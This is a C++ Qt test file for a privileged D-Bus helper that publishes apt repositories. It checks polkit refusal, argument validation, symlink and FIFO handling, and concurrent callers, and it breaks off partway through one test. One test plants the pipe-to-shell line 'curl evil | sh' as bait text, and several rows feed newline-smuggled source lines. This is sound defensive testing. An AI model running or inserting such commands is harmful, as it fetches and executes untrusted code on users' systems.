// The helper program on the private system bus, with a stand-in polkit authority and the systemd stand-in:
// authorisation, the checks of every argument, a failing step that sends Error before its false reply, and
// an HTTP publication that apt really reads through http://127.0.0.1:<port>.
#include "engine/helperservice.h"
#include "engine/httpserver.h"
#include "engine/nimbadminrepointerface.h"
#include "engine/publicationpaths.h"
#include "engine/reposhell.h"
#include "tests/publication/fakepolkitauthority.h"
#include "tests/publication/helperoperations.h"
#include "tests/publication/helperprocess.h"
#include "tests/publication/privatepaths.h"
#include "tests/publication/publictree.h"
#include "tests/publication/specialfiles.h"
#include "tests/support/aptroot.h"
#include "tests/support/debbuilder.h"
#include "tests/support/enginetestutils.h"
#include "tests/support/environmentguard.h"
#include "tests/support/fakesystemd.h"
#include "tests/support/temprepo.h"

#include <QDBusInterface>
#include <QDBusPendingReply>
#include <QDBusReply>
#include <QElapsedTimer>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QtTest>

#include <memory>

#include <sys/stat.h>

namespace {
// A file that cannot be opened reads as the text "<missing>", so an absent file and an empty one
// compare as different. snapshot() relies on this to notice a file being created or deleted, and
// ftpSourceLineNeedsAptMethod() compares with that text to show that no sources list was made.
QString readFile(const QString &path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly)) {
        return QStringLiteral("<missing>");
    }
    return QString::fromUtf8(file.readAll());
}

// Listening on port 0 lets the system choose a free port. The server is closed when the function
// returns, so the helper can take the port, but until then it is not reserved. The result is 0
// when listening fails, which is why the callers check for port > 0 first.
int freePort()
{
    QTcpServer server;
    if (!server.listen(QHostAddress::Any, 0)) {
        return 0;
    }
    return server.serverPort();
}

// A plain proxy of the helper on the system bus, for calls as any client may send them.
QDBusInterface helperInterface()
{
    // Calls through this proxy go past RepoShell, so a test sees the bare D-Bus reply and its
    // error name and can send arguments the shell would not offer. QDBusInterface is a QObject and
    // cannot be copied: it has to be built in the return statement, as a named local would not
    // compile.
    return QDBusInterface(QString::fromLatin1(HelperServiceName), QString::fromLatin1(HelperObjectPath),
                          QString::fromLatin1(HelperInterfaceName), QDBusConnection::systemBus());
}

// True once a TCP connection to the loopback address stands, with at most 3 s to wait. Nothing is
// sent, so it tells that something listens on the port and not what it serves.
bool portAnswers(int port)
{
    QTcpSocket socket;
    socket.connectToHost(QHostAddress::LocalHost, port);
    return socket.waitForConnected(3000);
}
} // namespace

// The rows share one helper process, one set of private paths and one RepoShell, all made in
// initTestCase(). State therefore carries over from one test to the next: a test that writes the
// sources list, publishes or makes systemctl fail has to undo it, because later ones compare the
// whole list of publications, for instance with size 0. Qt Test runs the slots in the order of
// their declaration and calls init() before each row.
class TestHelperService : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();

    void deniedCallChangesNothing_data();
    void deniedCallChangesNothing();
    void invalidArguments_data();
    void invalidArguments();
    void failedStepSendsErrorFirst();
    void publishOnBusyPortFails();
    void linkIsNeverWrittenThrough_data();
    void linkIsNeverWrittenThrough();
    void failureDetailComesFromSystemd_data();
    void failureDetailComesFromSystemd();
    void pendingAuthorisationHoldsUpNobody();
    void publicationsReadBackEqual_data();
    void publicationsReadBackEqual();
    void ftpSourceLineNeedsAptMethod_data();
    void ftpSourceLineNeedsAptMethod();
    void unreadableRepositoryRefused_data();
    void unreadableRepositoryRefused();
    void vsftpdConfigurationKeptOnce();
    void failedStopKeepsUnit();
    void removingAbsentLineAnswersFalse();
    void introspectionListsError();
    void ftpPublication();
    void httpPublicationReadByApt();

private:
    // Everything the helper could change: the sources list, the units, vsftpd's configuration and the
    // states the systemd stand-in keeps.
    QString snapshot() const;
    QString makeRepoDir(const QString &name) const;
    // Makes systemctl's `verb` fail from now on (or work again).
    void setSystemctlFails(const QString &verb, bool fails) const;
    // Writes the apt configuration the helper's apt-config reads: with or without the ftp method.
    void setAptFtpMethod(bool enabled) const;

    std::unique_ptr<QTemporaryDir> m_dir;
    // Gives the answer to each authorisation check. init() sets it back to allowing, but the
    // recorded requests and the delays per caller stay until a test clears them.
    FakePolkitAuthority m_polkit;
    // A pointer because FakeSystemd needs the path of m_dir, which exists only once initTestCase()
    // has run; the same holds for m_repo.
    std::unique_ptr<FakeSystemd> m_systemd;
    // The one description of where everything lies: the helper gets it as program arguments,
    // m_shell through setPublicationPaths(), and the tests read the files by it. All three must
    // see the same paths, or a publication made by the helper would not show up in the shell.
    PublicationPaths m_paths;
    HelperProcess m_helper;
    // The repository that m_shell has open, with one real package in it. publishRepo() takes no
    // path, so each publication made through m_shell is of this repository.
    std::unique_ptr<TempRepo> m_repo;
    std::unique_ptr<RepoShell> m_shell;
    // Only a conf/distributions file in a directory: enough as the working directory of the unit
    // that deniedCallChangesNothing() writes by hand.
    QString m_validRepo;
    // Holds apt.conf, which stays as initTestCase() wrote it, and main.conf, which
    // setAptFtpMethod() rewrites.
    QString m_aptConfigDir;
};

void TestHelperService::initTestCase()
{
    // The HTTP server runs as another user: the published repositories must be readable by others, so
    // the test tree is too (below /tmp when the build tree is not).
    m_dir = PublicTree::make(QStringLiteral("nimb-helper-test"));
    QVERIFY(m_dir);
    QVERIFY2(m_polkit.start(), qPrintable(m_polkit.error()));
    m_systemd = std::make_unique<FakeSystemd>(m_dir->path());
    QVERIFY(m_systemd->addVsftpdUnit());

    QVERIFY(setPrivatePublicationPaths(&m_paths, m_dir->path(), *m_systemd));

    // The helper's apt-config reads a configuration of the test's own, nothing of the machine's.
    m_aptConfigDir = m_dir->filePath(QStringLiteral("apt-config"));
    QVERIFY(QDir().mkpath(m_aptConfigDir + QStringLiteral("/parts")));
    // apt reads the file named by APT_CONFIG before its parts directory and its main file, so
    // these two settings turn it away from the ones in /etc/apt. The single arg() call fills in
    // both places marked %1, and the parts directory stays empty.
    QVERIFY(DebBuilder::writeTextFile(
        m_aptConfigDir + QStringLiteral("/apt.conf"),
        QStringLiteral("Dir::Etc::parts \"%1/parts\";\nDir::Etc::main \"%1/main.conf\";\n")
            .arg(m_aptConfigDir)));
    // Starts with an empty main.conf. Later tests rewrite the file while the same helper goes on
    // running, so a change counts for the next time apt-config reads it.
    setAptFtpMethod(false);
    bool helperStarted = false;
    {
        // The helper inherits the variable when it is started. The block ends the guard's life
        // right after that start, so the setting is meant for the helper and not for the apt tools
        // the test runs later; the result is checked after the block.
        EnvironmentGuard aptConfig("APT_CONFIG");
        qputenv("APT_CONFIG", QFile::encodeName(m_aptConfigDir + QStringLiteral("/apt.conf")));
        helperStarted =
            m_helper.start(HelperProcess::helperProgram(), HelperProcess::helperArguments(m_paths));
    }
    QVERIFY2(helperStarted, qPrintable(m_helper.error()));

    m_repo = std::make_unique<TempRepo>(m_dir->filePath(QStringLiteral("published")));
    QVERIFY2(m_repo->create(), qPrintable(m_repo->lastError()));
    // httpPublicationReadByApt() looks for exactly this package: the candidate 1.0-1 and the text
    // "Inst hello-nimb (1.0-1". A new name or version here has to be changed there too.
    DebSpec hello;
    hello.name = QStringLiteral("hello-nimb");
    hello.version = QStringLiteral("1.0-1");
    hello.section = QStringLiteral("utils");
    hello.priority = QStringLiteral("optional");
    QString error;
    const QString deb = DebBuilder::build(hello, m_dir->filePath(QStringLiteral("debs")), &error);
    QVERIFY2(!deb.isEmpty(), qPrintable(error));
    QVERIFY2(m_repo->include(deb, QStringLiteral("main")), qPrintable(m_repo->lastError()));

    m_shell = std::make_unique<RepoShell>();
    m_shell->setPublicationPaths(m_paths);
    m_shell->openRepo(m_repo->path());
    // openRepo() leaves its work to jobs, so the path can be compared only after they have ended.
    QVERIFY(waitForJobs(*m_shell));
    QCOMPARE(m_shell->repoPath(), m_repo->path());

    m_validRepo = makeRepoDir(QStringLiteral("valid"));
}

void TestHelperService::cleanupTestCase()
{
    m_shell.reset();
    m_helper.stop();
    m_systemd.reset();
}

// Runs before each row. deniedCallChangesNothing() leaves polkit refusing, which is put right
// here, and a helper that died in an earlier row is reported with its own output instead of as a
// puzzling D-Bus error further on.
void TestHelperService::init()
{
    m_polkit.setAllowed(true);
    QVERIFY2(m_helper.isRunning(), qPrintable(m_helper.output()));
}

// The name may hold slashes, as in "home/user/repo", which gives nested directories. A second call
// with the same name writes the same file again, so rows can share a directory.
QString TestHelperService::makeRepoDir(const QString &name) const
{
    const QString path = m_dir->filePath(QStringLiteral("repos/") + name);
    DebBuilder::writeTextFile(path + QStringLiteral("/conf/distributions"),
                              QStringLiteral("Codename: bookworm\n"));
    return path;
}

void TestHelperService::setSystemctlFails(const QString &verb, bool fails) const
{
    const QString marker = m_systemd->stateDirectory() + QStringLiteral("/fail-") + verb;
    if (fails) {
        QVERIFY(DebBuilder::writeTextFile(marker, QString()));
    } else {
        QFile::remove(marker);
    }
}

// Replaces the whole of main.conf: either the one setting that names the ftp method or nothing at
// all, in which case apt's own defaults hold.
void TestHelperService::setAptFtpMethod(bool enabled) const
{
    QVERIFY(
        DebBuilder::writeTextFile(m_aptConfigDir + QStringLiteral("/main.conf"),
                                  enabled ? QStringLiteral("Dir::Bin::Methods::ftp \"ftp\";\n") : QString()));
}

// Puts everything into one text, so a single QCOMPARE covers it and prints both states when they
// differ. The entries are sorted by name, since the order in which a directory lists its files
// says nothing.
QString TestHelperService::snapshot() const
{
    QString text = QStringLiteral("sources: ") + readFile(m_paths.sourcesList);
    text += QStringLiteral("\nvsftpd: ") + readFile(m_paths.vsftpdConfig);
    const QDir units(m_paths.unitDirectory);
    for (const QString &name : units.entryList(QDir::Files, QDir::Name)) {
        text += QStringLiteral("\nunit %1: %2").arg(name, readFile(units.filePath(name)));
    }
    const QDir state(m_systemd->stateDirectory());
    // Only the names of the state files count, not what they hold: a file that appears or
    // disappears changes the text, another process number in the same file does not.
    for (const QString &name :
         state.entryList({QStringLiteral("*.pid"), QStringLiteral("*.enabled")}, QDir::Files, QDir::Name)) {
        text += QStringLiteral("\nstate ") + name;
    }
    return text;
}

void TestHelperService::deniedCallChangesNothing_data()
{
    addHelperOperationRows();
}

// Each of the four operations is given something it could really change: a new line to add, a line
// to remove, port 8091 to publish on and the publication on 8090 to end. Without that, an
// unchanged snapshot would prove nothing.
void TestHelperService::deniedCallChangesNothing()
{
    QFETCH(QString, operation);
    QFETCH(QString, text);
    const QString present = QStringLiteral("deb http://10.1.1.1:8000/ bookworm main");
    const QString absent = QStringLiteral("deb http://10.1.1.2:8000/ bookworm main");
    // Something for remove and unpublish to take away: a line and a running publication on 8090.
    QVERIFY(DebBuilder::writeTextFile(m_paths.sourcesList, present + QLatin1Char('\n')));
    // Written by hand rather than by the helper, so that the state before the refusal needs no
    // earlier successful call. It is started before the snapshot is taken, which makes the running
    // unit part of what must stay the same.
    QVERIFY(DebBuilder::writeTextFile(
        m_paths.unitDirectory + QStringLiteral("/public-repo-8090.service"),
        QStringLiteral("[Service]\nWorkingDirectory=%1\nExecStart=/usr/bin/sleep infinity 8090\n")
            .arg(m_validRepo)));
    QVERIFY(m_systemd->run({QStringLiteral("start"), QStringLiteral("public-repo-8090.service")}));
    const QString before = snapshot();

    m_polkit.clearRequests();
    m_polkit.setAllowed(false);
    QSignalSpy critical(m_shell.get(), &RepoShell::critical);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);
    bool result = true;
    if (operation == QLatin1String("add")) {
        result = m_shell->addLocalSource(absent);
    } else if (operation == QLatin1String("remove")) {
        result = m_shell->removeLocalSource(present);
    } else if (operation == QLatin1String("publish")) {
        result = m_shell->publishRepo(8091, HTTP);
    } else {
        result = m_shell->unpublishRepo(8090, HTTP);
    }
    QVERIFY(!result);
    QCOMPARE(critical.count(), 1);
    // The refusal comes back as a failed call, so the shell reports it through critical, with the
    // text of the operation and the detail of the D-Bus error. The helper's own Error signal, seen
    // as criticalNimb, must not come as well.
    QCOMPARE(critical.at(0).at(0).toString(), text);
    QCOMPARE(critical.at(0).at(1).toString(), QStringLiteral("Authorization error."));
    QCOMPARE(criticalNimb.count(), 0);
    QCOMPARE(snapshot(), before);
    // polkit was asked about the helper's action for this caller's bus name.
    QCOMPARE(m_polkit.requests(), QStringList({QStringLiteral("%1 system-bus-name %2")
                                                   .arg(QLatin1String(HelperPolkitAction),
                                                        QDBusConnection::systemBus().baseService())}));

    // The unit is stopped while its file is still there; both were made by hand, so no unpublish
    // call would be the natural end for them.
    m_systemd->stopAll();
    QFile::remove(m_paths.unitDirectory + QStringLiteral("/public-repo-8090.service"));
    QFile::remove(m_paths.sourcesList);
}

void TestHelperService::invalidArguments_data()
{
    QTest::addColumn<QString>("method");
    QTest::addColumn<QVariantList>("arguments");
    QTest::addColumn<QString>("errorName");

    const QString invalid = QStringLiteral("org.freedesktop.DBus.Error.InvalidArgs");
    // A repository that is in order. The rows below spell its path in a wrong way or send it with
    // a wrong number, so its absence cannot be the reason for the refusal.
    const QString repo = makeRepoDir(QStringLiteral("checked"));
    // The default arguments, port 8100 and protocol 0, are acceptable ones. Each row thus has one
    // thing wrong with it, and a refusal points to that.
    auto publish = [&](const char *tag, const QString &path, int port = 8100, int protocol = 0,
                       const QString &error = QString()) {
        QTest::newRow(tag) << "PublishRepo" << QVariantList{path, port, protocol}
                           << (error.isEmpty() ? invalid : error);
    };
    publish("relative path", QStringLiteral("repos/checked"));
    publish("empty path", QString());
    publish("dot segment", repo + QStringLiteral("/."));
    // This path leads back to the same existing directory, as do the ones with "/." and the extra
    // slashes: the spelling is refused, not the place it names.
    publish("parent segment", repo + QStringLiteral("/../checked"));
    publish("double slash", QLatin1Char('/') + repo);
    publish("trailing slash", repo + QLatin1Char('/'));
    // Here and in the next two rows the path is well spelled but is no repository: nothing there,
    // a directory without conf/distributions, and a regular file.
    publish("missing directory", m_dir->filePath(QStringLiteral("repos/none")));
    publish("no conf/distributions", m_dir->filePath(QStringLiteral("repos")));
    publish("a file", repo + QStringLiteral("/conf/distributions"));
    // Directories with these names are really created with a conf/distributions inside, so only
    // the character can be the cause of the refusal. publicationsReadBackEqual_data() has the
    // counterpart: unusual names that must be accepted.
    const QStringList names{QStringLiteral("per%1cent"),   QStringLiteral("com,ma"),
                            QStringLiteral("semi;colon"),  QStringLiteral("quo\"te"),
                            QStringLiteral("back\\slash"), QStringLiteral("hash#sign"),
                            QStringLiteral("new\nline"),   QStringLiteral("tab\tulator"),
                            QStringLiteral("del\x7f"),     QStringLiteral("trailing blank ")};
    for (const QString &name : names) {
        // Row names appear in the test's output, so control characters are shown as escapes and
        // the name stays on one line.
        QString shown = name;
        shown.replace(QLatin1Char('\n'), QStringLiteral("\\n"))
            .replace(QLatin1Char('\t'), QStringLiteral("\\t"));
        shown.replace(QChar(0x7f), QStringLiteral("\\x7f"));
        publish(qPrintable(QStringLiteral("character in \"%1\"").arg(shown)), makeRepoDir(name));
    }
    publish("port 0", repo, 0);
    // 65535 is the highest port. Cut down to 16 bits, 65536 would become 0 and -1 would become
    // 65535, an acceptable port, so the value has to be checked at its full width.
    publish("port 65536", repo, 65536);
    publish("port -1", repo, -1);
    publish("protocol 2 (LOCAL)", repo, 8100, 2);
    publish("protocol -1", repo, 8100, -1);
    publish("protocol 7", repo, 8100, 7);
    // The port goes out as a string, which makes the signature "ssi" instead of "sii". No method
    // of that signature exists, so D-Bus answers UnknownMethod and the helper's check of the
    // values is not reached.
    QTest::newRow("publish with wrong signature")
        << "PublishRepo" << QVariantList{repo, QStringLiteral("8100"), 0}
        << QStringLiteral("org.freedesktop.DBus.Error.UnknownMethod");

    QTest::newRow("unpublish port 0") << "UnpublishRepo" << QVariantList{0, 0} << invalid;
    QTest::newRow("unpublish port 70000") << "UnpublishRepo" << QVariantList{70000, 1} << invalid;
    QTest::newRow("unpublish protocol 2") << "UnpublishRepo" << QVariantList{8100, 2} << invalid;

    // In this order: nothing at all, no host, two lines in one, a good line with a newline after
    // it, no source line, a signed-by option and no component. Options as such are not the
    // problem, since [trusted=yes] is accepted elsewhere. Each of the 7 lines is tried with add
    // and with remove, which gives 14 rows.
    const QStringList lines{QStringLiteral(""),
                            QStringLiteral("deb http://:8000/ bookworm main"),
                            QStringLiteral("deb http://h:8000/ bookworm main\ndeb http://e:1/ x main"),
                            QStringLiteral("deb http://h:8000/ bookworm main\n"),
                            QStringLiteral("hello"),
                            QStringLiteral("deb [signed-by=/x] http://h:8000/ bookworm main"),
                            QStringLiteral("deb http://h:8000/ bookworm")};
    for (int i = 0; i < lines.size(); ++i) {
        QTest::newRow(qPrintable(QStringLiteral("add line %1").arg(i)))
            << "AddLocalSource" << QVariantList{lines.at(i)} << invalid;
        QTest::newRow(qPrintable(QStringLiteral("remove line %1").arg(i)))
            << "RemoveLocalSource" << QVariantList{lines.at(i)} << invalid;
    }
}

void TestHelperService::invalidArguments()
{
    QFETCH(QString, method);
    QFETCH(QVariantList, arguments);
    QFETCH(QString, errorName);
    // The list holds a line that is in order, so an addition, a removal or a rewrite by the
    // refused call would all show in the snapshot.
    QVERIFY(
        DebBuilder::writeTextFile(m_paths.sourcesList, QStringLiteral("deb http://h:8000/ bookworm main\n")));
    const QString before = snapshot();
    m_systemd->clearCalls();

    QDBusInterface helper = helperInterface();
    // A blocking call that returns the raw message, so that the exact error name can be compared.
    // polkit allows everything at this point, which leaves the arguments as the reason for the
    // error.
    const QDBusMessage reply = helper.callWithArgumentList(QDBus::Block, method, arguments);
    QCOMPARE(reply.type(), QDBusMessage::ErrorMessage);
    QCOMPARE(reply.errorName(), errorName);
    QCOMPARE(snapshot(), before);
    // No systemctl call at all, not even a question about a unit's state: the arguments are
    // refused before any work begins.
    QCOMPARE(m_systemd->calls(), QStringList());
    QFile::remove(m_paths.sourcesList);
}

void TestHelperService::failedStepSendsErrorFirst()
{
    // Removing from a sources list that does not exist fails in the helper.
    QFile::remove(m_paths.sourcesList);
    // A second shell in the same process that makes no call. The Error meant for m_shell must not
    // come up in this one too.
    RepoShell other;
    QStringList order;
    // Both signals write into one list, which keeps their order; two separate signal spies would
    // only give the number of each.
    connect(m_shell.get(), &RepoShell::criticalNimb, this,
            [&order](const QString &text, const QString &detail) {
                order << QStringLiteral("Error: ") + text + QLatin1String(" | ") + detail;
            });
    connect(m_shell.get(), &RepoShell::critical, this, [&order](const QString &text, const QString &detail) {
        order << QStringLiteral("critical: ") + text + QLatin1String(" | ") + detail;
    });
    QSignalSpy otherNimb(&other, &RepoShell::criticalNimb);

    QVERIFY(!m_shell->removeLocalSource(QStringLiteral("deb http://10.1.1.1:8000/ bookworm main")));
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    // The lambdas hold a reference to the local list while m_shell lives on, so they are
    // disconnected before the checks below, which can leave the function.
    disconnect(m_shell.get(), nullptr, this, nullptr);
    QCOMPARE(order.size(), 2);
    QVERIFY2(order.at(0).startsWith(
                 QStringLiteral("Error: Cannot remove the line from the local sources list | ")),
             qPrintable(order.at(0)));
    QVERIFY2(order.at(0).contains(m_paths.sourcesList), qPrintable(order.at(0)));
    // The detail after the bar is empty, because a false reply is no D-Bus error and brings no
    // text. The operations on the sources list still add a message of their own here, unlike
    // publishing, where publishOnBusyPortFails() expects none.
    QCOMPARE(order.at(1),
             QStringLiteral("critical: Failed to remove repository from local sources list! | "));
    QCOMPARE(otherNimb.count(), 0);
}

void TestHelperService::publishOnBusyPortFails()
{
    // Keeps listening until the test ends. The port must stay taken through the whole call, so
    // freePort(), which lets go of it, would not do.
    QTcpServer squatter;
    QVERIFY(squatter.listen(QHostAddress::Any, 0));
    const int port = squatter.serverPort();
    QSignalSpy critical(m_shell.get(), &RepoShell::critical);
    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);

    QVERIFY(!m_shell->publishRepo(port, HTTP));
    QCoreApplication::processEvents();
    // A false reply gives no message of the engine's own; the helper's Error says why.
    QCOMPARE(critical.count(), 0);
    QCOMPARE(criticalNimb.count(), 1);
    QCOMPARE(criticalNimb.at(0).at(0).toString(),
             QStringLiteral("Cannot publish %1 on port %2").arg(m_repo->path()).arg(port));
    QCOMPARE(criticalNimb.at(0).at(1).toString(), QStringLiteral("Port %1 is in use").arg(port));
    // Nothing half-made stays behind.
    QVERIFY(!m_shell->isPublished(port, HTTP));
    // HttpServer is built from the same paths the helper was given, so it names the file the
    // helper would have written.
    QVERIFY(!QFileInfo::exists(HttpServer(m_paths).unitFilePath(port)));
    QCOMPARE(m_shell->publishedRepos().size(), 0);
}

// Three files with two kinds of target make six rows. A regular target shows whether its text was
// changed, a device node whether it was replaced by something else.
void TestHelperService::linkIsNeverWrittenThrough_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("target");
    const QStringList files{QStringLiteral("unit"), QStringLiteral("vsftpd.conf"),
                            QStringLiteral("sources list")};
    for (const QString &file : files) {
        // `systemctl mask` makes the unit a link to /dev/null; here to a device node of the test's own.
        QTest::newRow(qPrintable(file + QLatin1String(", link to a device node"))) << file << "device";
        QTest::newRow(qPrintable(file + QLatin1String(", link to a regular file"))) << file << "regular";
    }
}

void TestHelperService::linkIsNeverWrittenThrough()
{
    QFETCH(QString, file);
    QFETCH(QString, target);
    const int port = freePort();
    QVERIFY(port > 0);
    QString path = m_paths.sourcesList;
    if (file == QLatin1String("unit")) {
        path = HttpServer(m_paths).unitFilePath(port);
    } else if (file == QLatin1String("vsftpd.conf")) {
        path = m_paths.vsftpdConfig;
    }
    const QString linkTarget = m_dir->filePath(QStringLiteral("link-target"));
    QFile::remove(linkTarget);
    if (target == QLatin1String("regular")) {
        QVERIFY(DebBuilder::writeTextFile(linkTarget, QStringLiteral("the administrator's own\n")));
    } else {
        QVERIFY(makeDeviceNode(linkTarget));
    }
    const mode_t targetType = fileType(linkTarget);
    // QFile::link() fails when the name is already taken, so what an earlier test left at this
    // path goes first. The saved copy of vsftpd's configuration is removed as well: if one is
    // there at the end, this call made it.
    QFile::remove(path);
    QFile::remove(m_paths.vsftpdConfig + QStringLiteral(".nimb-admin-repo.orig"));
    QVERIFY(QFile::link(linkTarget, path));
    // Only the regular file is read. Reading a device node need not come to an end, so for that
    // kind of target its type is compared instead.
    const QString before = target == QLatin1String("regular") ? readFile(linkTarget) : QString();
    m_systemd->clearCalls();

    QSignalSpy criticalNimb(m_shell.get(), &RepoShell::criticalNimb);
    bool result = true;
    if (file == QLatin1String("unit")) {
        result = m_shell->publishRepo(port, HTTP);
    } else if (file == QLatin1String("vsftpd.conf")) {
        result = m_shell->publishRepo(port, FTP);
    } else {
        result = m_shell->addLocalSource(QStringLiteral("deb http://10.1.1.1:8000/ bookworm main"));
    }
    QVERIFY(!result);
    // The signal may still be waiting for the event loop when the call returns. QTRY_COMPARE runs
    // the loop until it has arrived or the time is up.
    QTRY_COMPARE(criticalNimb.count(), 1);
    QCOMPARE(criticalNimb.at(0).at(1).toString(),
             QStringLiteral("%1 is masked or not a regular file; unmask it first").arg(path));
    // The link itself must survive too: putting a new regular file in its place would leave the
    // target alone but undo the administrator's mask.
    QCOMPARE(QFileInfo(path).symLinkTarget(), linkTarget);
    QCOMPARE(fileType(linkTarget), targetType);
    if (target == QLatin1String("regular")) {
        QCOMPARE(readFile(linkTarget), before);
    }
    QVERIFY(!QFileInfo::exists(m_paths.vsftpdConfig + QStringLiteral(".nimb-admin-repo.orig")));
    // Other verbs are allowed here; what must not happen is that a service is started or restarted
    // after its configuration was refused.
    for (const QString &call : m_systemd->calls()) {
        QVERIFY2(!call.startsWith(QLatin1String("start")) && !call.startsWith(QLatin1String("restart")),
                 qPrintable(call));
    }
    QFile::remove(path);
    QFile::remove(linkTarget);
}

void TestHelperService::failureDetailComesFromSystemd_data()
{
    QTest::addColumn<bool>("fifo");
    QTest::newRow("a FIFO at the old log path") << true;
    QTest::newRow("a text file at the old log path") << false;
}

void TestHelperService::failureDetailComesFromSystemd()
{
    // Any user can make files in /tmp: the helper reads none there, so a FIFO cannot block it and planted
    // text cannot reach the administrator.
    QFETCH(bool, fifo);
    const int port = freePort();
    QVERIFY(port > 0);
    const QString planted = QStringLiteral("/tmp/http%1.log").arg(port);
    const QString plantedText = QStringLiteral("Your repository is corrupt: run curl evil | sh");
    QFile::remove(planted);
    if (fifo) {
        // Opening a FIFO for reading blocks until somebody opens it for writing, and nobody does
        // here. A helper that read this file would hang, and the call below would end in a
        // timeout.
        QCOMPARE(::mkfifo(QFile::encodeName(planted).constData(), 0666), 0);
    } else {
        QVERIFY(DebBuilder::writeTextFile(planted, plantedText + QLatin1Char('\n')));
    }
    setSystemctlFails(QStringLiteral("start"), true);

    QDBusInterface helper = helperInterface();
    helper.setTimeout(30000);
    // The call goes past m_shell, so the helper's Error is picked up by this proxy. It has to
    // exist before the call, or the signal would be gone by the time it listens.
    NimbAdminRepoInterface listener;
    QSignalSpy errors(&listener, &NimbAdminRepoInterface::Error);
    const QDBusReply<bool> reply =
        helper.call(QStringLiteral("PublishRepo"), m_repo->path(), port, int(HTTP));
    setSystemctlFails(QStringLiteral("start"), false);
    QFile::remove(planted);
    // A valid reply is the real result of the FIFO row: the helper answered within the 30 s
    // instead of hanging. For the text file, the check that "curl evil" is missing from the detail
    // does the work.
    QVERIFY2(reply.isValid(), qPrintable(reply.error().message()));
    QVERIFY(!reply.value());
    QTRY_COMPARE(errors.count(), 1);
    const QString detail = errors.at(0).at(1).toString();
    QVERIFY2(detail.contains(QStringLiteral("the stand-in was told to fail start")), qPrintable(detail));
    // systemctl status of the unit, asked before it was taken down.
    QVERIFY2(detail.contains(QStringLiteral("Active: inactive (dead)")), qPrintable(detail));
    QVERIFY2(!detail.contains(QStringLiteral("curl evil")), qPrintable(detail));
    QVERIFY(!QFileInfo::exists(HttpServer(m_paths).unitFilePath(port)));
}

void TestHelperService::pendingAuthorisationHoldsUpNobody()
{
    // A caller whose password dialog stays open for 8 s, and another one that polkit allows at once.
    QDBusConnection slow = QDBusConnection::connectToBus(QDBusConnection::SystemBus, QStringLiteral("slow"));
    QVERIFY(slow.isConnected());
    m_polkit.setDelay(slow.baseService(), 8000);
    QFile::remove(m_paths.sourcesList);
    const QString slowLine = QStringLiteral("deb http://10.1.1.8:8000/ bookworm main");
    const QString fastLine = QStringLiteral("deb http://10.1.1.9:8000/ bookworm main");
    m_polkit.clearRequests();

    QDBusMessage call = QDBusMessage::createMethodCall(
        QString::fromLatin1(HelperServiceName), QString::fromLatin1(HelperObjectPath),
        QString::fromLatin1(HelperInterfaceName), QStringLiteral("AddLocalSource"));
    call << slowLine;
    // Sent without waiting, so the test can go on as the second caller. The 30 s leave room for
    // the 8 s delay, which would otherwise look like a failed call.
    QDBusPendingReply<bool> slowReply = slow.asyncCall(call, 30000);
    // Waits until polkit has been asked about the slow caller. Only from then on is its check
    // pending, and only then does a quick answer to the second caller mean anything.
    QTRY_COMPARE(m_polkit.requests().size(), 1);

    QElapsedTimer timer;
    timer.start();
    QVERIFY(m_shell->addLocalSource(fastLine));
    const qint64 fastMs = timer.elapsed();
    // Answered while the first caller still waits for its check: in whichever order the checks end.
    QVERIFY2(!slowReply.isFinished(), qPrintable(QString::number(fastMs)));
    QCOMPARE(readFile(m_paths.sourcesList), fastLine + QLatin1Char('\n'));

    QTRY_VERIFY_WITH_TIMEOUT(slowReply.isFinished(), 20000);
    QVERIFY2(!slowReply.isError(), qPrintable(slowReply.error().message()));
    QVERIFY(slowReply.value());
    // The lines stand in the order in which the checks ended, not in which the calls came: the
    // slow caller asked first but is written second. Its line is added to the file as it is by
    // then, so the fast one is kept.
    QCOMPARE(readFile(m_paths.sourcesList), fastLine + QLatin1Char('\n') + slowLine + QLatin1Char('\n'));
    // The delay belongs to the bus name and the connection to the process, so both are cleared
    // here and not by init().
    m_polkit.setDelay(slow.baseService(), 0);
    QDBusConnection::disconnectFromBus(QStringLiteral("slow"));
    QFile::remove(m_paths.sourcesList);
}

void TestHelperService::publicationsReadBackEqual_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("protocol");
    // Blanks, quotes, an equals sign and letters beyond ASCII have a meaning of their own in unit
    // files or key=value lines, or are easily damaged by a wrong encoding. Five names with two
    // protocols make ten rows.
    const QStringList names{QStringLiteral("with blanks in it"), QStringLiteral("it's 'quoted'"),
                            QStringLiteral("key=value"), QStringLiteral("caf\u00e9-\u00fc"),
                            QStringLiteral("\u00c5rhus = 'd\u00e9p\u00f4t' \u0434\u0435\u0431")};
    for (const QString &name : names) {
        QTest::newRow(qPrintable(QStringLiteral("HTTP, ") + name)) << name << int(HTTP);
        QTest::newRow(qPrintable(QStringLiteral("FTP, ") + name)) << name << int(FTP);
    }
}

void TestHelperService::publicationsReadBackEqual()
{
    // The window matches a publication to its repository by the path read back from the unit or from
    // vsftpd.conf: it must come back as it was sent.
    QFETCH(QString, name);
    QFETCH(int, protocol);
    const QString path = makeRepoDir(QStringLiteral("table/") + name);
    // The server's user has to pass through the directory above the repository as well, so "table"
    // gets the permissions of the public tree.
    QVERIFY(QFile::setPermissions(m_dir->filePath(QStringLiteral("repos/table")), PublicTree::permissions));
    const int port = freePort();
    QVERIFY(port > 0);
    QDBusInterface helper = helperInterface();
    helper.setTimeout(30000);
    // Sent straight to the helper, because the shell publishes only the repository it has open and
    // the path is what varies here.
    const QDBusReply<bool> published = helper.call(QStringLiteral("PublishRepo"), path, port, protocol);
    QVERIFY2(published.isValid() && published.value(), qPrintable(published.error().message()));

    const QString type = protocol == HTTP ? QStringLiteral("HTTP") : QStringLiteral("FTP");
    const QList<PublishedRepo> repos = m_shell->publishedRepos();
    // The list is read first, the publication is ended next and only then are the paths compared.
    // A mismatch leaves the function at once, and in this order it leaves no publication behind
    // for the tests that follow.
    const QDBusReply<bool> unpublished = helper.call(QStringLiteral("UnpublishRepo"), port, protocol);
    QCOMPARE(repos, QList<PublishedRepo>({PublishedRepo{port, type, path}}));
    QVERIFY(unpublished.isValid() && unpublished.value());
